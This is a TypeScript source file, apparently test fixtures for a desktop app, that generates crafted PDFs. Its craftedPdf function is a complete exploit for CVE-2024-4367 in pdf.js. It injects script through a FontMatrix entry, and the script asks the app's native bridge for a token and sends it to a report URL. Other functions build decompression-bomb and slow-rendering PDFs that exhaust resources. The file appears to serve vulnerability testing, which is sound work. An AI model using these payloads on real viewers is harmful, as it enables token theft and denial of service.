// A one-page PDF that probes whether the app's PDF viewer is exposed to CVE-2024-4367: pdf.js before
// 4.2.67 pastes each FontMatrix entry, unchecked, into the source of the function it compiles to draw
// a glyph outline. A string entry therefore becomes script in the viewer's frame. The script reports
// where it ran and whether the desktop bridge is reachable from there, then asks the bridge for the token.
//
// The recipe needs three things to reach that compiled path:
//  - an embedded Type1 font program, so glyph outlines exist; its header carries no /FontMatrix, as that
//    would replace the one in the PDF font dictionary;
//  - a glyph with real outline commands (an empty glyph compiles to a no-op without the matrix);
//  - text rendering mode 4 (fill + add to clip), which makes the viewer draw glyphs as paths instead of
//    through a web font.

// Script run by a vulnerable viewer. Kept on one line: the compiled function ends each command with a
// newline, so the trailing `//` swallows the rest of the line the viewer appends.
function payload(reportUrl: string): string {
  const url = JSON.stringify(reportUrl).replace(/[^\x20-\x7e]/g, (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, '0')}`);
  const js = `
if(!window.__veboPdfRan){window.__veboPdfRan=1;
var u=${url};
var send=function(o){var s=JSON.stringify(o);
try{fetch(u,{method:'POST',mode:'no-cors',body:s}).catch(function(){})}catch(e){}
try{new Image().src=u+'?r='+encodeURIComponent(s)}catch(e){}};
var h=window.webkit&&window.webkit.messageHandlers&&window.webkit.messageHandlers.vebo;
send({ran:true,origin:location.origin,handler:!!h,door:!!window.__veboDesktop});
if(h){try{Promise.resolve(h.postMessage({cmd:'token_get',args:{}})).then(
function(a){send({ran:true,token_get:a===undefined?null:a})},
function(e){send({ran:true,token_get_error:String(e)})})}catch(e){send({ran:true,token_get_error:String(e)})}}}`;
  // Close the viewer's `c.transform(...,` call, run the script, comment out the remainder.
  return `0); ${js.replace(/\n/g, '')} //`;
}

// PDF literal string: escape the delimiters and the escape character itself.
const pdfString = (s: string) => `(${s.replace(/[\\()]/g, (c) => `\\${c}`)})`;

// Type1 charstring number encoding.
function num(v: number): number[] {
  if (v >= -107 && v <= 107) return [v + 139];
  if (v >= 108 && v <= 1131) return [((v - 108) >> 8) + 247, (v - 108) & 0xff];
  if (v >= -1131 && v <= -108) return [((-v - 108) >> 8) + 251, (-v - 108) & 0xff];
  return [255, (v >>> 24) & 0xff, (v >>> 16) & 0xff, (v >>> 8) & 0xff, v & 0xff];
}

// Type1 encryption (eexec uses key 55665, charstrings 4330); `lead` zero bytes are prepended.
function encrypt(plain: Buffer, key: number, lead: number): Buffer {
  const src = Buffer.concat([Buffer.alloc(lead), plain]);
  const out = Buffer.alloc(src.length);
  let r = key;
  for (let i = 0; i < src.length; i++) {
    const c = src[i] ^ (r >> 8);
    out[i] = c;
    r = ((c + r) * 52845 + 22719) & 0xffff;
  }
  return out;
}

// A Type1 font with one glyph, "A": a filled square.
function type1Font(): { data: Buffer; length1: number; length2: number } {
  const HSBW = 13, RMOVETO = 21, RLINETO = 5, CLOSEPATH = 9, ENDCHAR = 14;
  const cs = (...parts: number[][]) => encrypt(Buffer.from(parts.flat()), 4330, 4);
  const notdef = cs(num(0), num(0), [HSBW], [ENDCHAR]);
  const square = cs(
    num(0), num(600), [HSBW],
    num(50), num(0), [RMOVETO],
    num(500), num(0), [RLINETO], num(0), num(500), [RLINETO], num(-500), num(0), [RLINETO],
    [CLOSEPATH, ENDCHAR],
  );
  const header = Buffer.from(
    '%!PS-AdobeFont-1.0: Vebo 001\n11 dict begin\n/FontName /Vebo def\n/FontType 1 def\n/PaintType 0 def\n' +
      '/FontBBox {0 0 600 600} readonly def\n/Encoding StandardEncoding def\ncurrentdict end\ncurrentfile eexec\n',
    'latin1',
  );
  const glyph = (name: string, bytes: Buffer) => [Buffer.from(`/${name} ${bytes.length} RD `, 'latin1'), bytes, Buffer.from(' ND\n', 'latin1')];
  const priv = Buffer.concat([
    Buffer.from(
      'dup /Private 8 dict dup begin\n/RD {string currentfile exch readstring pop} executeonly def\n' +
        '/ND {noaccess def} executeonly def\n/NP {noaccess put} executeonly def\n/password 5839 def\n' +
        '/MinFeature {16 16} def\n2 index /CharStrings 2 dict dup begin\n',
      'latin1',
    ),
    ...glyph('.notdef', notdef),
    ...glyph('A', square),
    Buffer.from('end\nend\nreadonly put\nnoaccess put\ndup /FontName get exch definefont pop\nmark currentfile closefile\n', 'latin1'),
  ]);
  const body = encrypt(priv, 55665, 4);
  return { data: Buffer.concat([header, body]), length1: header.length, length2: body.length };
}

// Objects 1…n as a PDF, with a correct cross-reference table so no repair pass is needed.
function assemblePdf(objects: Buffer[]): Buffer {
  const parts: Buffer[] = [Buffer.from('%PDF-1.4\n%\xe2\xe3\xcf\xd3\n', 'latin1')];
  let pos = parts[0].length;
  const offsets: number[] = [];
  objects.forEach((body, i) => {
    const obj = Buffer.concat([Buffer.from(`${i + 1} 0 obj\n`), body, Buffer.from('\nendobj\n')]);
    offsets.push(pos);
    parts.push(obj);
    pos += obj.length;
  });
  const xref =
    `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n` +
    offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('') +
    `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${pos}\n%%EOF\n`;
  parts.push(Buffer.from(xref, 'latin1'));
  return Buffer.concat(parts);
}

const stream = (dict: string, data: Buffer | string) =>
  Buffer.concat([Buffer.from(`<< ${dict} /Length ${Buffer.byteLength(data)} >>\nstream\n`, 'latin1'), Buffer.from(data as Buffer), Buffer.from('\nendstream')]);

// `count` pages (objects 3…), each drawing `content` with `resources`; the objects after the pages
// follow from number 3 + count + 1 on (the shared content stream is 3 + count).
function pagesPdf(count: number, content: string, resources: string, extra: Buffer[] = []): Buffer {
  const kids = Array.from({ length: count }, (_, i) => `${3 + i} 0 R`).join(' ');
  return assemblePdf([
    Buffer.from('<< /Type /Catalog /Pages 2 0 R >>'),
    Buffer.from(`<< /Type /Pages /Kids [${kids}] /Count ${count} >>`),
    ...Array.from({ length: count }, () =>
      Buffer.from(`<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources ${resources} /Contents ${3 + count} 0 R >>`),
    ),
    stream('', content),
    ...extra,
  ]);
}

// An ordinary document: three pages of text, each saying its number.
export function threePagePdf(): Buffer {
  const kids = [3, 4, 5].map((n) => `${n} 0 R`).join(' ');
  const page = (n: number) => `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 9 0 R >> >> /Contents ${5 + n} 0 R >>`;
  return assemblePdf([
    Buffer.from('<< /Type /Catalog /Pages 2 0 R >>'),
    Buffer.from(`<< /Type /Pages /Kids [${kids}] /Count 3 >>`),
    ...[1, 2, 3].map((n) => Buffer.from(page(n))),
    ...[1, 2, 3].map((n) => stream('', `BT /F1 36 Tf 72 700 Td (Pagina ${n}) Tj ET`)),
    Buffer.from('<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>'),
  ]);
}

// A 65500 × 65500 image of two components in a baseline JPEG with one component per scan: a
// decoder must hold every coefficient of the whole image (gigabytes) before it draws a row.
export function hugeImagePdf(): Buffer {
  const side = 65_500;
  const segment = (marker: number, body: number[]) => [0xff, marker, (body.length + 2) >> 8, (body.length + 2) & 0xff, ...body];
  const jpeg = Buffer.from([
    0xff, 0xd8,
    ...segment(0xdb, [0, ...new Array(64).fill(1)]),
    ...segment(0xc0, [8, side >> 8, side & 0xff, side >> 8, side & 0xff, 2, 1, 0x11, 0, 2, 0x11, 0]),
    // One code of one bit in each table: DC difference 0, and end of block.
    ...segment(0xc4, [0x00, 1, ...new Array(15).fill(0), 0]),
    ...segment(0xc4, [0x10, 1, ...new Array(15).fill(0), 0]),
    ...segment(0xda, [1, 1, 0x00, 0, 63, 0]),
    ...new Array(2_000).fill(0),
    ...segment(0xda, [1, 2, 0x00, 0, 63, 0]),
    ...new Array(500).fill(0),
    0xff, 0xd9,
  ]);
  const tint = '{ 0 0 }';
  return pagesPdf(1, 'q 500 0 0 500 40 40 cm /Im1 Do Q', '<< /XObject << /Im1 5 0 R >> >>', [
    stream(`/Type /XObject /Subtype /Image /Width ${side} /Height ${side} /BitsPerComponent 8 /ColorSpace [/DeviceN [/Cyan /Magenta] /DeviceCMYK 6 0 R] /Filter /DCTDecode`, jpeg),
    stream('/FunctionType 4 /Domain [0 1 0 1] /Range [0 1 0 1 0 1 0 1]', tint),
  ]);
}

// Twenty pages, each filling the page with a colour shading whose PostScript function turns every
// point into noise: slow to draw, and images that do not compress.
export function noiseShadingPdf(pages = 20): Buffer {
  const noise = (k: number) => `${k} mul exch ${k * 7 + 3} mul add sin 43758 mul dup floor sub`;
  const fn = `{ 2 copy 2 copy ${noise(13)} 3 1 roll ${noise(17)} 4 2 roll ${noise(19)} }`;
  return pagesPdf(pages, '/Sh1 sh', `<< /Shading << /Sh1 ${4 + pages} 0 R >> >>`, [
    Buffer.from(`<< /ShadingType 1 /ColorSpace /DeviceRGB /Domain [0 595 0 842] /Function ${5 + pages} 0 R >>`),
    stream('/FunctionType 4 /Domain [0 595 0 842] /Range [0 1 0 1 0 1]', fn),
  ]);
}

// `pages` pages of deterministic noise images, about `bytes` in all: a file near the preview's
// input limit whose every page is a large image that does not compress.
export function noiseImagesPdf(bytes: number, pages = 20): Buffer {
  const width = 1_024;
  const height = Math.max(1, Math.floor(bytes / pages / (width * 3)));
  let state = 0x2545f491;
  const images = Array.from({ length: pages }, () => {
    const data = Buffer.alloc(width * height * 3);
    const words = new Uint32Array(data.buffer, data.byteOffset, data.length >> 2);
    for (let i = 0; i < words.length; i++) {
      state ^= state << 13;
      state ^= state >>> 17;
      state ^= state << 5;
      words[i] = state >>> 0;
    }
    return stream(`/Type /XObject /Subtype /Image /Width ${width} /Height ${height} /BitsPerComponent 8 /ColorSpace /DeviceRGB`, data);
  });
  const kids = Array.from({ length: pages }, (_, i) => `${3 + i * 2} 0 R`).join(' ');
  return assemblePdf([
    Buffer.from('<< /Type /Catalog /Pages 2 0 R >>'),
    Buffer.from(`<< /Type /Pages /Kids [${kids}] /Count ${pages} >>`),
    ...images.flatMap((image, i) => [
      Buffer.from(`<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /XObject << /Im1 ${4 + i * 2} 0 R >> >> /Contents ${3 + pages * 2} 0 R >>`),
      image,
    ]),
    stream('', 'q 595 0 0 842 0 0 cm /Im1 Do Q'),
  ]);
}

export function craftedPdf(reportUrl: string): Buffer {
  const font = type1Font();
  const content = Buffer.from('BT /F1 96 Tf 4 Tr 20 60 Td (AAA) Tj ET\n', 'latin1');
  const objects: Buffer[] = [
    Buffer.from('<< /Type /Catalog /Pages 2 0 R >>'),
    Buffer.from('<< /Type /Pages /Kids [3 0 R] /Count 1 >>'),
    Buffer.from('<< /Type /Page /Parent 2 0 R /MediaBox [0 0 400 240] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>'),
    Buffer.from(
      `<< /Type /Font /Subtype /Type1 /BaseFont /Vebo /FirstChar 65 /LastChar 65 /Widths [600] /Encoding /WinAnsiEncoding ` +
        `/FontDescriptor 6 0 R /FontMatrix [0.001 0 0 0.001 0 ${pdfString(payload(reportUrl))}] >>`,
      'latin1',
    ),
    Buffer.concat([Buffer.from(`<< /Length ${content.length} >>\nstream\n`), content, Buffer.from('endstream')]),
    Buffer.from(
      '<< /Type /FontDescriptor /FontName /Vebo /Flags 32 /FontBBox [0 0 600 600] /ItalicAngle 0 /Ascent 600 /Descent 0 ' +
        '/CapHeight 600 /StemV 80 /FontFile 7 0 R >>',
    ),
    Buffer.concat([
      Buffer.from(`<< /Length ${font.data.length} /Length1 ${font.length1} /Length2 ${font.length2} /Length3 0 >>\nstream\n`),
      font.data,
      Buffer.from('\nendstream'),
    ]),
  ];
  return assemblePdf(objects);
}
